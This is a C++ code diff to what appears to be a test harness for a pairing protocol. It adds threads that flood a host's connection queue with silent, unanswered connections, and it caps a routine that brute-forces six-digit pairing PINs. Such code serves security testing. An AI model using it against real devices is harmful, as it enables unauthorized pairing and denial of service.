@@ -3,7 +3,10 @@
 #include <atomic>
 #include <chrono>
 #include <cstdio>
+#include <cstring>
+#include <mutex>
 #include <optional>
+#include <set>
 #include <thread>
 
 #include "MtpChannel.h"
@@ -113,7 +116,33 @@ std::string Approach(const std::string& machine, const std::string& air, const s
     return platform::air::ToText(link->address);
 }
 
+namespace {
+
+std::atomic<bool> g_silentStop{false};
+std::atomic<int> g_silentOpened{0};
+std::vector<std::thread> g_silent;
+std::mutex g_silentLock;
+std::set<SOCKET> g_silentOpen;
+
+void StopSilentConnections() {
+    g_silentStop = true;
+    {
+        // A read or a connect in a keeper's thread ends with its socket.
+        std::lock_guard<std::mutex> lock(g_silentLock);
+        for (SOCKET s : g_silentOpen)
+            closesocket(s);
+        g_silentOpen.clear();
+    }
+    for (std::thread& keeper : g_silent)
+        keeper.join();
+    g_silent.clear();
+    g_silentStop = false;
+}
+
+} // namespace
+
 void Leave() {
+    StopSilentConnections();
     if (g_held != INVALID_SOCKET)
         closesocket(g_held);
     g_held = INVALID_SOCKET;
@@ -137,13 +166,13 @@ bool Join(const std::string& machine, const std::string& air, const std::string&
     return true;
 }
 
-std::vector<uint64_t> GuessPins(int forMs, bool& paired) {
+std::vector<uint64_t> GuessPins(int forMs, bool& paired, size_t most) {
     using Clock = std::chrono::steady_clock;
     const Clock::time_point start = Clock::now(), until = start + std::chrono::milliseconds(forMs);
     std::vector<uint64_t> answered;
     paired = false;
     unsigned guess = 0;
-    while (Clock::now() < until) {
+    while (Clock::now() < until && answered.size() < most) {
         SOCKET s = ConnectToPairing(until);
         if (s == INVALID_SOCKET)
             break;
@@ -151,7 +180,7 @@ std::vector<uint64_t> GuessPins(int forMs, bool& paired) {
         // Long enough to wait out the new PC's longest pause in the connection queue.
         if (!AgreeHead(channel, s, 60000))
             continue;
-        while (Clock::now() < until) {
+        while (Clock::now() < until && answered.size() < most) {
             char pin[8];
             std::snprintf(pin, sizeof(pin), "%06u", (guess++ * 7919u) % 1000000u);
             PairAuthInfo attempt;
@@ -217,6 +246,60 @@ int HoldSilently(int connections, int limitMs, const std::function<bool()>& enou
         }
     }
     return dropped;
+}
+
+bool KeepSilentConnections(int connections, int limitMs) {
+    g_silentOpened = 0;
+    for (int i = 0; i < connections; ++i)
+        g_silent.emplace_back([] {
+            sockaddr_in to{};
+            to.sin_family = AF_INET;
+            to.sin_port = htons(10688);
+            inet_pton(AF_INET, "192.168.137.1", &to.sin_addr);
+            while (!g_silentStop) {
+                // Known before it connects, so that Leave can end a connect the new PC's full queue
+                // holds back.
+                SOCKET s = socket(AF_INET, SOCK_STREAM, IPPROTO_TCP);
+                {
+                    std::lock_guard<std::mutex> lock(g_silentLock);
+                    if (g_silentStop) {
+                        closesocket(s);
+                        return;
+                    }
+                    g_silentOpen.insert(s);
+                }
+                if (connect(s, reinterpret_cast<sockaddr*>(&to), sizeof(to)) == 0) {
+                    ++g_silentOpened;
+                    // The head with its zero byte and the version, unasked, as a PC opens; then
+                    // whatever the new PC says is read and left unanswered, until it lets the connection
+                    // go.
+                    std::string head(ProtocolHead::PROTOCOL_HEAD,
+                                     std::strlen(ProtocolHead::PROTOCOL_HEAD) + 1);
+                    const uint32_t version = static_cast<uint32_t>(ProtocolHead::PROTOCOL_VERSION);
+                    for (int shift = 24; shift >= 0; shift -= 8)
+                        head.push_back(static_cast<char>((version >> shift) & 0xFF));
+                    send(s, head.data(), static_cast<int>(head.size()), 0);
+                    char buffer[256];
+                    while (recv(s, buffer, sizeof(buffer), 0) > 0) {
+                    }
+                } else {
+                    std::this_thread::sleep_for(std::chrono::milliseconds(20));
+                }
+                {
+                    std::lock_guard<std::mutex> lock(g_silentLock);
+                    g_silentOpen.erase(s);
+                }
+                // Leave may have closed it already: handles are never reused, so this closes no other.
+                closesocket(s);
+            }
+        });
+    const auto until = std::chrono::steady_clock::now() + std::chrono::milliseconds(limitMs);
+    while (g_silentOpened < connections) {
+        if (std::chrono::steady_clock::now() > until)
+            return false;
+        std::this_thread::sleep_for(std::chrono::milliseconds(20));
+    }
+    return true;
 }
 
 namespace {
